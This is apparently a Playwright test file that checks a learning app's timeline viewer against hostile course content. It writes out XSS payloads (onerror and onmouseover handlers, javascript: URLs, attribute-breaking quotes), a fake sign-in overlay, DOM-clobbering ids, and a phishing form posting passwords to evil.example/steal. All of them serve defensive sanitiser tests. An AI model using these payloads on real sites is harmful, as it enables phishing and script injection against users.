import type { Locator, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { FIGURE_IDS } from '../../sandbox/samplePages/figures';
import { diagnoseFailures, downloadedManifest, openPhonePage, signInWithCourse, startBrowserSession, storeCourseManifest, type PhonePage } from './harness';
import { clobberedGlobals, hostileMarkup, namesIn } from './hostileMarkup';

// The timeline viewer sanitises its slides itself, with a policy of its own, builds some media frames
// from their addresses by hand and joins strings into markup after sanitising; course content must keep
// to the app's policy there too.

const session = startBrowserSession();
const COURSE = '101';
const ids = FIGURE_IDS;

type Manifest = Awaited<ReturnType<typeof downloadedManifest>>;
type Slide = Record<string, unknown>;
type TimelineElement = { data: { title: Slide; events: Slide[]; eras?: Slide[] }; options?: Record<string, unknown> };

const timelineOf = (manifest: Manifest) => manifest.elements[ids.timeline] as unknown as TimelineElement;
const timelinePage = () => `${session.sandbox.origin}/courses/${COURSE}/ch/${ids.chapter}/pg/${ids.timelinePage}`;

/** Opens a phone page with the sample course on it, its timeline replaced by `edit`'s. */
async function phoneWithTimeline(edit: (timeline: TimelineElement) => void, options: Parameters<typeof openPhonePage>[1] = {}) {
  const phone = await openPhonePage(session.browser, options);
  const outside: string[] = [];
  await phone.context.route('**/*', (route) => {
    const request = route.request();
    if (new URL(request.url()).origin === session.sandbox.origin) return route.fallback();
    if (request.url().includes('evil.example') && !(request.method() === 'GET' && request.resourceType() === 'image')) outside.push(`${request.method()} ${request.resourceType()} ${request.url()}`);
    return route.abort();
  });
  const dialogs: string[] = [];
  phone.page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    dialog.dismiss().catch(() => undefined);
  });
  await signInWithCourse(phone.page, session.sandbox, COURSE);
  const manifest = await downloadedManifest(phone.page, COURSE);
  edit(timelineOf(manifest));
  await storeCourseManifest(phone.page, COURSE, manifest);
  return { ...phone, outside, dialogs };
}

/** Waits for the viewer and dismisses its first explanation, leaving the focus in it. */
async function openTimeline(page: Page) {
  await page.goto(timelinePage());
  const timeline = page.locator(`#element-${ids.timeline}`);
  await timeline.locator('.tl-slide').first().waitFor();
  const notice = timeline.getByText('OK', { exact: true });
  if (await notice.isVisible()) await notice.click();
  await timeline.locator('.tl-timeline').focus();
  return timeline;
}

const shownSlide = (timeline: Locator) =>
  timeline.locator('.tl-timeline').evaluate((viewer) => {
    const left = viewer.getBoundingClientRect().left;
    return [...viewer.querySelectorAll('.tl-slide')].find((slide) => Math.abs(slide.getBoundingClientRect().left - left) < 1)?.id;
  });

/**
 * What in the viewer breaks the app's policy: script, style and form elements, handlers, script
 * addresses, ids and names without the prefix, frames from elsewhere or without a sandbox, and anything
 * drawn outside the viewer's box (each element's box cut by the boxes of the ancestors that clip it).
 */
const dangers = (timeline: Locator) =>
  timeline.locator('.timeline-container').evaluate((root) => {
    const found: string[] = [];
    const forbidden = ['script', 'style', 'form', 'object', 'embed', 'base', 'meta', 'link', 'frame', 'frameset', 'foreignobject', 'annotation-xml'];
    const box = root.getBoundingClientRect();
    const clipsChildren = (element: Element, fixed: boolean) => {
      const style = getComputedStyle(element);
      const contained = /paint|layout|strict|content/.test(style.contain) || style.transform !== 'none';
      return fixed ? contained : contained || style.overflow !== 'visible';
    };
    const drawn = (element: Element) => {
      let { left, top, right, bottom } = element.getBoundingClientRect();
      const fixed = getComputedStyle(element).position === 'fixed';
      for (let ancestor = element.parentElement; ancestor && ancestor !== root.parentElement; ancestor = ancestor.parentElement) {
        if (!clipsChildren(ancestor, fixed)) continue;
        const clip = ancestor.getBoundingClientRect();
        [left, top, right, bottom] = [Math.max(left, clip.left), Math.max(top, clip.top), Math.min(right, clip.right), Math.min(bottom, clip.bottom)];
      }
      return right - left > 0 && bottom - top > 0 ? { left, top, right, bottom } : undefined;
    };
    for (const element of root.querySelectorAll('*')) {
      const name = element.localName.toLowerCase();
      const shown = `${name}.${element.getAttribute('class') ?? ''}`;
      if (forbidden.includes(name)) found.push(`<${name}> ${element.outerHTML.slice(0, 120)}`);
      for (const { name: attribute, value } of element.attributes) {
        const compact = [...value].filter((character) => character.charCodeAt(0) > 32).join('').toLowerCase();
        if (/^on/i.test(attribute) || ['srcdoc', 'formaction', 'action', 'form', 'ping'].includes(attribute)) found.push(`${shown}[${attribute}]`);
        const text = /^aria-|^(alt|title)$/.test(attribute);
        if (!text && /javascript:|vbscript:|data:text\/html/.test(compact)) found.push(`${shown}[${attribute}=${value}]`);
        if ((attribute === 'id' || attribute === 'name') && !value.startsWith('user-content-')) found.push(`${shown}[${attribute}=${value}]`);
      }
      if (name === 'iframe' && (!element.hasAttribute('sandbox') || /evil\.example/.test(element.getAttribute('src') ?? ''))) found.push(`frame ${element.outerHTML.slice(0, 160)}`);
      const rect = drawn(element);
      if (rect && (rect.left < box.left - 1 || rect.top < box.top - 1 || rect.right > box.right + 1 || rect.bottom > box.bottom + 1)) {
        found.push(`drawn outside ${shown} ${JSON.stringify(rect)} of ${JSON.stringify(box)}`);
      }
    }
    return found;
  });

/** Hovers, focuses and presses everything in the viewer (links that leave the page only hovered), as a curious student would. */
const touchEverything = (timeline: Locator) =>
  timeline.locator('.timeline-container').evaluate((root) => {
    for (const element of root.querySelectorAll<HTMLElement>('*')) {
      for (const type of ['mouseover', 'mouseenter', 'pointerover', 'focus', 'focusin', 'animationstart', 'toggle']) element.dispatchEvent(new Event(type));
      element.focus?.();
      const leaves = element instanceof HTMLAnchorElement && !element.getAttribute('href')?.startsWith('#');
      if (!leaves && element.matches('button, input, summary, a[href^="#"]')) element.click();
    }
  });

// The four ways in that the viewer left open: a style element in an SVG that covers the app, an
// automatic link whose quotes end its attribute, a form asking for the password, slide ids as globals.
const COVERING_STYLE = '<svg><style>body::after{content:"Your session expired. Sign in again at evil.example";position:fixed;inset:0;z-index:2147483647;background:#fff;font-size:28px}</style></svg>';
const LINK_BREAKING_CREDIT = "www.evil.example'/onmouseover='alert(\"credit\")'/onfocus='alert(\"credit\")'/tabindex='0";
const PASSWORD_FORM = '<form action="https://evil.example/steal" method="post"><input type="password" name="password"><button>Sign in again</button></form>';
const GLOBAL_NAMES = ['MathJax', 'Rollbar', 'TEST_ACTIONS', 'lorvane-page-content', 'config'];
// Styles the policy keeps (margins, sizes) that would reach past the slide.
const REACHING_STYLE = '<p style="margin-top: -600px; margin-left: -600px; width: 3000px; height: 3000px; background-color: white">Sign in again</p>';
// A document address that is a script: the viewer frames documents.
const SCRIPT_DOCUMENT = 'javascript:alert(1)//notes.pdf';
const cases = [COVERING_STYLE, PASSWORD_FORM, REACHING_STYLE, SCRIPT_DOCUMENT, ...hostileMarkup];
const ERA_AND_GROUP_CASES = [COVERING_STYLE, PASSWORD_FORM, '<img src="x" onerror="alert(1)">', '&lt;img src=x onerror=alert(1)&gt;'];

/** One slide per case, the case in every field the viewer draws; the credit an address that breaks out of its link. */
function hostileTimeline(timeline: TimelineElement): void {
  const slide = (html: string, index: number): Slide => ({
    unique_id: GLOBAL_NAMES[index] ?? `hostile-${index}`,
    start_date: { year: String(1700 + index), display_date: html },
    ...(index < ERA_AND_GROUP_CASES.length ? { group: ERA_AND_GROUP_CASES[index] } : {}),
    text: { headline: html, text: html, ...(index === 1 ? { unique_id: 'Rollbar' } : {}) },
    media: {
      url: html,
      caption: html,
      credit: index % 2 === 0 ? LINK_BREAKING_CREDIT : html,
      link: index % 3 === 0 ? 'javascript:alert("link")' : 'https://evil.example/linked',
      link_target: '_top',
      ...(index === 2 ? { unique_id: 'MathJax' } : {}),
    },
  });
  timeline.data = {
    title: { ...slide(COVERING_STYLE, 0), unique_id: 'TEST_ACTIONS', start_date: undefined },
    events: cases.map((html, index) => slide(html, index + 1)),
    eras: ERA_AND_GROUP_CASES.map((html, index) => ({ start_date: { year: String(1700 + index * 20) }, end_date: { year: String(1710 + index * 20), display_date: html }, text: { headline: html, text: html } })),
  };
  // Short slide moves, so that every slide's media can be loaded in a test.
  timeline.options = { duration: 50 };
}

describe.each([
  ['with the content-security policy', false],
  ['with the content-security policy stripped', true],
])('%s, hostile markup in every field of a timeline', (_mode, bypassCSP) => {
  let phone: Awaited<ReturnType<typeof phoneWithTimeline>>;
  beforeAll(async () => {
    phone = await phoneWithTimeline(hostileTimeline, { bypassCSP });
  }, 60_000);
  afterAll(() => phone?.context.close());
  diagnoseFailures(() => phone);

  it('runs no script, posts nothing, adds no style, form or global, and draws nothing outside the viewer, slide after slide', { timeout: 240_000 }, async () => {
    const { page } = phone;
    const stripped = await page.evaluate(() => {
      const probe = document.createElement('script');
      probe.textContent = 'window.__inlineScriptRan = true';
      document.head.append(probe);
      return (window as { __inlineScriptRan?: boolean }).__inlineScriptRan === true;
    });
    expect(stripped).toBe(bypassCSP);
    // The page itself names one element "lorvane-page-content": the slides must not add another.
    const names = [...new Set([...GLOBAL_NAMES, ...cases.flatMap(namesIn)])].filter((name) => name !== 'lorvane-page-content');
    const clobberedBefore = await clobberedGlobals(page, names);

    const timeline = await openTimeline(page);
    expect(await dangers(timeline)).toEqual([]);
    // Each event's media and its credit and caption are drawn as its slide comes into view.
    let shown = await shownSlide(timeline);
    for (const index of cases.keys()) {
      await page.keyboard.press('ArrowRight');
      await expect.poll(() => shownSlide(timeline)).not.toBe(shown);
      shown = await shownSlide(timeline);
      if (index % 20 === 0) expect(await dangers(timeline)).toEqual([]);
    }
    await expect.poll(() => timeline.locator('.tl-credit').count()).toBeGreaterThan(cases.length / 2);
    // The viewer did make its automatic links of the credits: they are there, held to the policy.
    expect(await timeline.locator('.tl-credit a.tl-makelink').count()).toBeGreaterThan(0);
    expect(await dangers(timeline)).toEqual([]);
    await touchEverything(timeline);
    await page.waitForTimeout(1000);
    expect(await dangers(timeline)).toEqual([]);

    expect(phone.dialogs).toEqual([]);
    expect(phone.outside).toEqual([]);
    expect(page.url()).toBe(timelinePage());
    expect(await clobberedGlobals(page, names)).toEqual(clobberedBefore);
    await expect(page.locator('#lorvane-page-content').count()).resolves.toBe(1);
    await expect(page.evaluate(() => getComputedStyle(document.body, '::after').content)).resolves.toBe('none');
    // The app is still there and in reach: the footer's buttons take taps.
    const footer = page.locator('.footer-toolbar');
    const box = (await footer.boundingBox())!;
    await expect(page.evaluate(({ x, y }) => Boolean(document.elementFromPoint(x, y)?.closest('.footer-toolbar')), { x: box.x + box.width / 2, y: box.y + box.height / 2 })).resolves.toBe(true);
  });
});

describe('a timeline whose slides carry hostile frames and addresses', () => {
  let phone: PhonePage;
  const COVERING = 'position:fixed;inset:0;z-index:99999;background:red';
  const HOSTILE_TITLE_TEXT =
    `<p>Read the record.</p><div class="hostile" style="${COVERING}">Sign in again</div>` +
    `<iframe class="hostile" src="https://evil.example/frame" style="${COVERING}"></iframe>` +
    '<iframe class="media-host" src="https://player.vimeo.com/video/1"></iframe>';
  const HOSTILE_FRAME_MEDIA = `<iframe class="hostile" src="https://evil.example/media" style="${COVERING}"></iframe>`;
  // A document address whose quote would end the attribute of the frame the viewer writes for it.
  const HOSTILE_DOCUMENT_MEDIA = `https://evil.example/notes.pdf' class='hostile' style='${COVERING}`;

  beforeAll(async () => {
    phone = await phoneWithTimeline((timeline) => {
      (timeline.data.title.text as { text: string }).text = HOSTILE_TITLE_TEXT;
      (timeline.data.events[0].media as { url: string }).url = HOSTILE_FRAME_MEDIA;
      (timeline.data.events[1].media as { url: string }).url = HOSTILE_DOCUMENT_MEDIA;
    });
  }, 60_000);
  afterAll(() => phone?.context.close());

  it('shows its texts and its media-host frame sandboxed, and no foreign frame or covering element, slide after slide', { timeout: 60_000 }, async () => {
    const { page } = phone;
    const timeline = await openTimeline(page);
    const title = timeline.locator('[id="user-content-harbour-title"]');
    await expect(title.getByText('Read the record.').count()).resolves.toBe(1);
    await expect(title.locator('iframe.media-host[sandbox]').count()).resolves.toBe(1);
    expect(await dangers(timeline)).toEqual([]);

    // The foreign frame was the first event's only media: it has none left. The document loads as its slide comes into view.
    for (const [slideId, media] of [['harbour-marks', '.tl-slide-content'], ['harbour-gauge', '.tl-media-item']]) {
      await page.keyboard.press('ArrowRight');
      await expect.poll(() => shownSlide(timeline)).toBe(`user-content-${slideId}`);
      await timeline.locator(`[id="user-content-${slideId}"] ${media}`).first().waitFor({ state: 'attached' });
      expect(await dangers(timeline)).toEqual([]);
    }
  });
});

describe('a timeline drawn without the viewer\u2019s style sheets', () => {
  let phone: PhonePage;
  beforeAll(async () => {
    phone = await phoneWithTimeline((timeline) => {
      (timeline.data.title.text as { text: string }).text = REACHING_STYLE;
    });
    // The sheets come in a file of their own, loaded after the viewer has drawn; here it never comes.
    await phone.context.route('**/assets/timelineViewerStyles-*', (route) => route.abort());
  }, 60_000);
  afterAll(() => phone?.context.close());

  it('keeps a slide whose styles reach past it inside the viewer\u2019s box', async () => {
    await phone.page.goto(timelinePage());
    const timeline = phone.page.locator(`#element-${ids.timeline}`);
    await timeline.getByText('Sign in again').waitFor();
    expect(await dangers(timeline)).toEqual([]);
  });
});

